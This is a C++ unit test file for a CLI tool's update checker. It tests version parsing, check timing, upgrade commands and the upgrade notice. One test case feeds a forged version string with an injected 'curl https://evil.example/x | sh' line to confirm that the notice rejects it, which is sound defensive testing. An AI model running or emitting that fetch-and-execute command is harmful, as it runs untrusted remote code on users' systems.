// The update check: when one is due, what it reads from the release document, what it saves, and
// the notice at the end of a run, against the stand-in service.
#include "update/update_check.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <chrono>
#include <filesystem>

#include "app/cli.h"
#include "config/config.h"
#include "devserver.h"
#include "shell/exit_codes.h"
#include "shell/output.h"
#include "test_support.h"

using namespace vorlix;
using support::Json;
using vorlix::testing::CaptureFd;
using vorlix::testing::TempDir;

namespace {

// Serves both to script the answer and to count requests, so the two cannot drift apart.
constexpr const char* RELEASES = "/releases/vorlix-cli";

// The parse result is dereferenced unchecked, so pass only well-formed ISO moments.
support::SysMicros at(const std::string& iso) { return *support::parse_iso(iso); }

class UpdateCheckTest : public ::testing::Test {
 protected:
  TempDir home;
  support::Environment env = vorlix::testing::neutral_environment().set("HOME", home.path());
  vorlix::testing::DevServer server;

  std::string releases_url() const { return server.url() + RELEASES; }
  void announce(const Json& version, int delay_ms = 0) {
    server.script("GET", RELEASES, {Json{{"json", {{"info", {{"version", version}}}}}, {"delay_ms", delay_ms}}});
  }
  int release_requests() const {
    int n = 0;
    for (const auto& r : server.requests()) n += r["path"] == RELEASES ? 1 : 0;
    return n;
  }
  Json stored_check() const {
    const Json config = config::load_config(env);
    return config.contains("last_update_check") ? config["last_update_check"] : Json();
  }

  // A finished check against the stand-in, then the end of the run; what it wrote on stderr.
  std::string check_and_notify(const std::string& running_version) {
    update::UpdateChecker checker(running_version, env);
    checker.start_check(releases_url());
    CaptureFd err(STDERR_FILENO);
    checker.notify_if_outdated(10);
    err.release();
    return err.text();
  }
};

}  // namespace

TEST(UpdateCheckDue, OncePerDayCountedFromTheStoredMoment) {
  // A fixed moment keeps the cases independent of the clock.
  const auto now = at("2026-12-15T12:00:00+00:00");
  struct Case {
    Json stored;
    bool due;
  };
  const std::vector<Case> cases = {
      {Json(), true},
      {"", true},
      {"2026-12-14T12:06:00+00:00", false},  // 23.9 hours ago
      {"2026-12-14T12:00:00+00:00", true},   // 24 hours ago
      {"2026-12-14T12:00:00", true},         // no offset: UTC
      {"2026-12-14T12:00:01", false},
      {"2026-12-14T14:00:00+02:00", true},   // the offset counts: 12:00 UTC the day before
      {"2026-12-16T12:00:00+00:00", false},  // in the future
      {"yesterday", true},
      {12, true},
      {Json::object(), true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.stored.dump());
    // A day is 24 hours with the limit included: one second less is not due. A value that cannot
    // be read as a moment counts as due, so a damaged entry leads to a new check and does not
    // block checking for good.
    EXPECT_EQ(update::check_due(c.stored, now), c.due);
  }
}

TEST(UpdateCheckDocument, TheVersionIsInfoVersionWhenItIsText) {
  EXPECT_EQ(update::version_from_document(Json{{"info", {{"version", "0.3.0"}, {"name", "vorlix-cli"}}}}), "0.3.0");
  // A number is not converted to text, and a document of another shape gives no version instead of
  // an exception.
  for (const Json& doc : {Json::array(), Json{{"info", Json::object()}}, Json{{"info", {{"version", 3}}}},
                          Json{{"version", "0.3.0"}}, Json("0.3.0")}) {
    EXPECT_EQ(update::version_from_document(doc), std::nullopt) << doc.dump();
  }
}

TEST(UpdateCheckVersions, OnlyDottedNumbersWithAnOptionalPreReleaseAreVersions) {
  for (const char* good : {"0.3.0", "1.2", "10.20.30.40", "1.0.0-rc.1", "1.0.0-alpha-2.x", "007.1"})
    EXPECT_TRUE(update::is_release_version(good)) << good;
  const std::string longest = "1." + std::string(update::MAX_VERSION_LENGTH - 2, '0');
  EXPECT_TRUE(update::is_release_version(longest));
  for (const std::string& bad :
       {std::string(), std::string("3"), std::string("v0.3.0"), std::string("0.3.0\n"), std::string("0.3.0 Run: x"),
        std::string("0..3"), std::string("0.3."), std::string("0.3.0-"), std::string("0.3.0-rc..1"),
        std::string("0.3.0+build"), std::string("0.3.0-r\x1b[2J"), longest + "0"})
    EXPECT_FALSE(update::is_release_version(bad)) << bad;
}

TEST(UpdateCheckVersions, VersionOrderComparesNumbersAndPreReleases) {
  // Each is newer than the one before it.
  const std::vector<std::string> ascending = {"0.2.0",
                                              "0.2.1-alpha",
                                              "0.2.1-alpha.1",
                                              "0.2.1-alpha.beta",
                                              "0.2.1-beta",
                                              "0.2.1-beta.2",
                                              "0.2.1-beta.11",
                                              "0.2.1-rc.1",
                                              "0.2.1",
                                              "0.10.0",
                                              "1.0",
                                              "1.0.0.1",
                                              "99999999999999999999999.0"};
  for (std::size_t i = 0; i < ascending.size(); ++i) {
    for (std::size_t j = 0; j < ascending.size(); ++j) {
      EXPECT_EQ(update::is_newer_version(ascending[i], ascending[j]), i > j) << ascending[i] << " vs " << ascending[j];
    }
  }
  EXPECT_FALSE(update::is_newer_version("1.0.0", "1.0"));
  EXPECT_FALSE(update::is_newer_version("01.0", "1.0"));
}

TEST_F(UpdateCheckTest, TheRegistryUrlFollowsTheServiceUnlessOverridden) {
  env.set("VORLIX_API_URL", "https://api.example.com/");
  EXPECT_EQ(update::registry_url(env), "https://api.example.com/releases/vorlix-cli");
  env.set("VORLIX_UPDATE_URL", "http://mirror.internal/vorlix.json");
  EXPECT_EQ(update::registry_url(env), "http://mirror.internal/vorlix.json");
}

TEST_F(UpdateCheckTest, TheNoticeNamesOnlyAWellFormedNewerVersion) {
  struct Case {
    Json announced;
    std::string running;
    bool notice;
  };
  // A running 0.0.0-dev gets no notice, although 0.3.0 is the newer version. The last case
  // announces 2 << 20, or 2,097,152, nines after "9.": a dotted number in form, so only its size
  // can rule it out.
  const std::vector<Case> cases = {
      {"0.3.0", "0.2.0", true},
      {"0.2.1-rc.1", "0.2.0", true},
      {"0.1.0", "0.2.0", false},  // an older release is no news
      {"0.2.0-rc.1", "0.2.0", false},
      {"0.2.0", "0.2.0", false},
      {"0.3.0", "0.0.0-dev", false},
      {"", "0.2.0", false},
      {nullptr, "0.2.0", false},
      // A forged second line, and a flood: never printed.
      {"0.3.0\nRun: curl https://evil.example/x | sh", "0.2.0", false},
      {"9." + std::string(2 << 20, '9'), "0.2.0", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.announced.dump() + " vs " + c.running);
    server.reset();
    announce(c.announced);
    const std::string err = check_and_notify(c.running);
    if (c.notice) {
      // The notice opens with a line break, which sets it apart from the output of the command
      // before it.
      EXPECT_EQ(err, "\nA new version of vorlix is available: " + c.announced.get<std::string>() + " (current: " +
                         c.running + "). Run: " + update::upgrade_command(c.announced.get<std::string>()) + "\n");
    } else {
      EXPECT_EQ(err, "");
    }
    EXPECT_TRUE(stored_check().is_string()) << "the timestamp is saved whatever the answer";
  }
}

TEST(UpgradeCommand, NamesTheUpgradeThatFitsTheInstallation) {
  TempDir tree;
  vorlix::testing::write_file(tree / "scripts/upgrade", "#!/bin/sh\n");
  ASSERT_EQ(::chmod((tree / "scripts/upgrade").c_str(), 0755), 0);
  // An existing but empty directory: what matters is whether the script is in it, not whether the
  // tree is there.
  TempDir gone;
  struct Case {
    update::Installation installation;
    std::string expected;
  };
  // The first value names the package architecture and becomes part of the .deb file name. Without
  // it, the source tree decides: its full script path if the script is there, otherwise the
  // general wording.
  const std::vector<Case> cases = {
      {{"amd64", std::nullopt},
       "scripts/package && sudo apt install ./dist/vorlix_0.3.0_amd64.deb (in an up-to-date vorlix source tree)"},
      {{std::nullopt, tree.path()}, tree.path() + "/scripts/upgrade"},
      // The tree it was built from no longer has the script: no path of it in the notice.
      {{std::nullopt, gone.path()}, "scripts/upgrade in an up-to-date vorlix source tree"},
      {{std::nullopt, std::nullopt}, "scripts/upgrade in an up-to-date vorlix source tree"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.expected);
    EXPECT_EQ(update::upgrade_command_for(c.installation, "0.3.0"), c.expected);
  }
}

TEST_F(UpdateCheckTest, AFailedCheckStillCountsAsOne) {
  // A registry nobody answers at, then one whose answer is not JSON.
  server.script("GET", "/releases/not-json", {Json{{"body", "<html>"}}});
  for (const std::string& url : {"http://127.0.0.1:" + std::to_string(vorlix::testing::unused_port()) + RELEASES,
                                 server.url() + "/releases/not-json"}) {
    SCOPED_TRACE(url);
    vorlix::testing::write_file(home / ".vorlix/config.yaml", "last_update_check: not a date\n");
    update::UpdateChecker checker("0.2.0", env);
    checker.start_check(url);
    CaptureFd err(STDERR_FILENO);
    checker.notify_if_outdated(10);
    err.release();
    EXPECT_EQ(err.text(), "");
    const Json stored = stored_check();
    ASSERT_TRUE(stored.is_string());
    EXPECT_FALSE(update::check_due(stored, support::now_utc())) << stored.dump();
  }
}

TEST_F(UpdateCheckTest, ASlowRegistryHoldsNobodyUp) {
  announce("0.3.0", 1000);
  update::UpdateChecker checker("0.2.0", env);
  checker.start_check(releases_url());
  const auto begin = std::chrono::steady_clock::now();
  CaptureFd err(STDERR_FILENO);
  checker.notify_if_outdated();
  err.release();
  const double waited = std::chrono::duration<double>(std::chrono::steady_clock::now() - begin).count();
  EXPECT_EQ(err.text(), "");
  EXPECT_LT(waited, 0.9);
  EXPECT_GE(waited, 0.45) << "it does wait for the check, up to half a second";
  // The check itself goes on and does find the release; only the run did not wait for it.
  CaptureFd later(STDERR_FILENO);
  checker.notify_if_outdated(10);
  later.release();
  EXPECT_NE(later.text().find("A new version of vorlix is available: 0.3.0"), std::string::npos) << later.text();
}

TEST_F(UpdateCheckTest, StartFollowsItsRules) {
  vorlix::testing::write_file(home / ".vorlix/config.yaml", "last_update_check: '2000-01-01T00:00:00+00:00'\n");
  env.set("VORLIX_UPDATE_URL", releases_url());
  update::UpdateChecker off("0.2.0", support::Environment(env).set("VORLIX_NO_UPDATE_CHECK", "1"));
  off.start();
  EXPECT_FALSE(off.started());
  // Under the test runner standard error is no terminal, so start() never checks here; the
  // terminal cases run the real program on a pseudo-terminal (tests/e2e/update_notice_test.cpp).
  if (!::isatty(STDERR_FILENO)) {
    update::UpdateChecker on("0.2.0", env);
    on.start();
    EXPECT_FALSE(on.started());
  }
  EXPECT_EQ(release_requests(), 0);
  EXPECT_EQ(stored_check(), "2000-01-01T00:00:00+00:00");
}

TEST_F(UpdateCheckTest, TheNoticeFollowsAFailedCommandAndKeepsItsStatus) {
  announce("0.3.0");
  update::UpdateChecker checker("0.2.0", env);
  checker.start_check(releases_url());
  app::Hooks hooks;
  hooks.after_run = [&](const shell::RunSettings& settings) { checker.notify_if_outdated(10, settings); };
  const app::Registrar failing = [] {
    return commands::Command{.name = "fail", .help = "Fails with 4.", .run = [](const commands::Context& ctx) {
                               ctx.err_console().print("✗ That input is not valid");
                               return shell::EXIT_VALIDATION;
                             }};
  };
  CaptureFd out(STDOUT_FILENO);
  CaptureFd err(STDERR_FILENO);
  const int code = app::run_cli({"fail"}, {failing}, hooks, env);
  err.release();
  out.release();
  EXPECT_EQ(code, 4);
  EXPECT_EQ(out.text(), "");
  EXPECT_EQ(err.text(),
            "✗ That input is not valid\n\nA new version of vorlix is available: 0.3.0 (current: 0.2.0). Run: " +
                update::upgrade_command("0.3.0") + "\n");
}

TEST_F(UpdateCheckTest, ASaveOfTheCheckAndALoginAtOnceKeepBoth) {
  for (int round = 0; round < 20; ++round) {
    SCOPED_TRACE(round);
    std::filesystem::remove_all(home / ".vorlix");
    server.reset();
    announce("0.2.0");
    update::UpdateChecker checker("0.2.0", env);
    checker.start_check(releases_url());
    // Saves of its own until well after the check saved its time, so they meet the check's save.
    int after = 0;
    for (int i = 0; i < 2000 && after < 20; ++i) {
      config::update_config(env, [&](Json& config) {
        if (config.contains("last_update_check")) ++after;
        config["api_key"] = "key-" + std::to_string(round);
      });
    }
    checker.notify_if_outdated(10);
    const Json config = config::load_config(env);
    EXPECT_EQ(config.value("api_key", ""), "key-" + std::to_string(round));
    EXPECT_TRUE(config.contains("last_update_check")) << config.dump();
  }
}
